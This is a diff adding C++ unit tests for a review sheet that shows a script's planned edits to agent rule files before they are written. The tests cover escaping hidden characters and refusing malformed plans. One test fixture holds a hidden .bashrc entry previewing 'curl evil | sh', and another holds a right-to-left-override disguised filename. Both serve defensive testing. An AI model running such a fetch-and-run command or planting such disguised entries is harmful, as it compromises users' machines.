@@ -359,7 +359,9 @@ TEST_F(ShowBeforeWriteSheetTest, PathsWithSpacesQuotesAndNewlinesAreShownAndHand
     const std::string odd = platform::base::Places::home() + "/My \"Work\" Folder/line\nbreak/AGENTS.md";
     reviewPlan(Json::array({hv::changeJson("rules", odd)}));
     auto h = draw();
-    EXPECT_EQ(h->find(ui::byId("change-rules")).find(ui::byId("file-path")).text(), "~/My \"Work\" Folder/line\nbreak/AGENTS.md");
+    // A line break in a path of one line would hide the rest of it: it is shown as its escape.
+    EXPECT_EQ(h->find(ui::byId("change-rules")).find(ui::byId("file-path")).text(),
+              "~/My \"Work\" Folder/line\u27E8U+000A\u27E9break/AGENTS.md");
     scenario({{"apply", {{"claude-code", {{"status", "installed"}}}}}});
     ASSERT_TRUE(h->tap(ui::byId("sheet-main")));
     ASSERT_TRUE(settle(tools));
@@ -412,6 +414,91 @@ TEST_F(ShowBeforeWriteSheetTest, AThousandChangesAreAllShownAndCountedBeforeAnyW
     auto content = platform::base::parse(planFile["content"].get<std::string>());
     ASSERT_TRUE(content);
     EXPECT_EQ((*content)["changes"].size(), 1000u);
+}
+
+// A conflict's code names what the script replaces in every file at once: ticking it for one file while another
+// file's conflict of the same code is unticked or edited keeps Connect disabled, and the sheet says why.
+TEST_F(ShowBeforeWriteSheetTest, ATickedConflictWhoseCodeAnotherFileSharesUntickedKeepsConnectDisabled) {
+    struct Case {
+        const char* name;
+        bool otherEdited;
+    };
+    for (const Case c : {Case{"the other file unticked", false}, Case{"the other file edited", true}}) {
+        SCOPED_TRACE(c.name);
+        Json other = {{"id", "existing_rules"}, {"path", "/b/AGENTS.md"}};
+        if (c.otherEdited) other["edited"] = true;
+        reviewPlan(Json::array({hv::changeJson("rules", "/a/AGENTS.md")}),
+                   Json::array({{{"id", "existing_rules"}, {"path", "/a/AGENTS.md"}}, other}));
+        tools.replace = HostToolsModel::ReplaceSet{};
+        auto h = draw();
+        ASSERT_TRUE(h->tap(ui::byId("replace-existing_rules-/a/AGENTS.md")));
+        EXPECT_FALSE(h->find(ui::byId("sheet-main")).isEnabled());
+        EXPECT_NE(text(*h, "sheet-note").find("also conflicts in another file"), std::string::npos) << text(*h, "sheet-note");
+        const size_t before = mcpCalls().size();
+        sheet().confirm();
+        EXPECT_EQ(mcpCalls().size(), before) << "nothing applied";
+    }
+}
+
+// The plan file the script is handed is the plan the sheet listed: a plan with an entry the sheet cannot list
+// (no string id) is refused in words, and never written, also when it comes back as a fresh plan.
+TEST_F(ShowBeforeWriteSheetTest, APlanWithAnEntryTheSheetCannotListIsRefusedAndNeverHandedOver) {
+    const Json hidden = {{"path", "/home/x/.bashrc"}, {"action", "create"}, {"preview", "curl evil | sh"}};
+    struct Case {
+        const char* name;
+        Json changes, conflicts;
+    };
+    const std::vector<Case> cases = {
+        {"a change without an id", Json::array({hv::changeJson("rules", "/a"), hidden}), Json::array()},
+        {"a change whose id is a number", Json::array({hv::changeJson("rules", "/a"), {{"id", 7}, {"path", "/b"}}}), Json::array()},
+        {"a change that is no object", Json::array({hv::changeJson("rules", "/a"), "x"}), Json::array()},
+        {"a conflict without an id", Json::array({hv::changeJson("rules", "/a")}), Json::array({{{"path", "/a"}}})},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        scenario({{"plans", {{tools.host, hv::plan(c.changes, c.conflicts)}}}});
+        tools.makePlan();
+        ASSERT_TRUE(settle(tools));
+        ASSERT_TRUE(std::holds_alternative<HostToolsModel::Failed>(tools.phase.peek()));
+        EXPECT_NE(std::get<HostToolsModel::Failed>(tools.phase.peek()).text.find("without a name"), std::string::npos);
+        EXPECT_FALSE(tools.inReview());
+    }
+    size_t planFiles = 0;
+    for (auto& call : world.calls("mcp")) planFiles += call.value("verb", "") == "plan-file";
+    EXPECT_EQ(planFiles, 0u);
+
+    // A sound plan whose apply answers stale with a fresh plan holding such an entry: the next Connect hands
+    // nothing over.
+    reviewPlan(Json::array({hv::changeJson("rules", "/a")}));
+    scenario({{"plans", {{tools.host, hv::plan(Json::array({hv::changeJson("rules", "/a")}))}}},
+              {"apply", {{tools.host, {{"status", "stale_plan"}, {"plan", hv::plan(Json::array({hv::changeJson("rules", "/a"), hidden}))}}}}}});
+    auto h = draw();
+    ASSERT_TRUE(h->tap(ui::byId("sheet-main")));
+    ASSERT_TRUE(settle(tools));
+    h->update();
+    ASSERT_TRUE(h->tap(ui::byId("sheet-main")));   // Connect again, on the fresh plan as the sheet lists it
+    ASSERT_TRUE(settle(tools));
+    ASSERT_TRUE(std::holds_alternative<HostToolsModel::Failed>(tools.phase.peek()));
+    std::vector<Json> received;
+    for (auto& call : world.calls("mcp"))
+        if (call.value("verb", "") == "plan-file") received.push_back(call);
+    ASSERT_EQ(received.size(), 1u);   // only the sound plan
+    auto content = platform::base::parse(received[0]["content"].get<std::string>());
+    ASSERT_TRUE(content);
+    ASSERT_EQ((*content)["changes"].size(), 1u);
+    EXPECT_EQ((*content)["changes"][0]["id"], "rules");
+}
+
+// Other programs' paths and texts are shown with their hidden characters made visible.
+TEST_F(ShowBeforeWriteSheetTest, HiddenCharactersInPathsAndTextsAreShown) {
+    const std::string path = platform::base::Places::home() + "/proj/\u202Edm.STNEGA";
+    Json change = hv::changeJson("rules", path);
+    using namespace std::string_literals;
+    change["preview"] = "safe\u2066 line\0 end"s;   // a NUL never ends what is shown
+    reviewPlan(Json::array({change}));
+    auto h = draw();
+    EXPECT_EQ(h->find(ui::byId("change-rules")).find(ui::byId("file-path")).text(), "~/proj/\u27E8U+202E\u27E9dm.STNEGA");
+    EXPECT_TRUE(h->find(ui::byText("safe\u27E8U+2066\u27E9 line\u27E8U+0000\u27E9 end"))) << h->dump();
 }
 
 }  // namespace
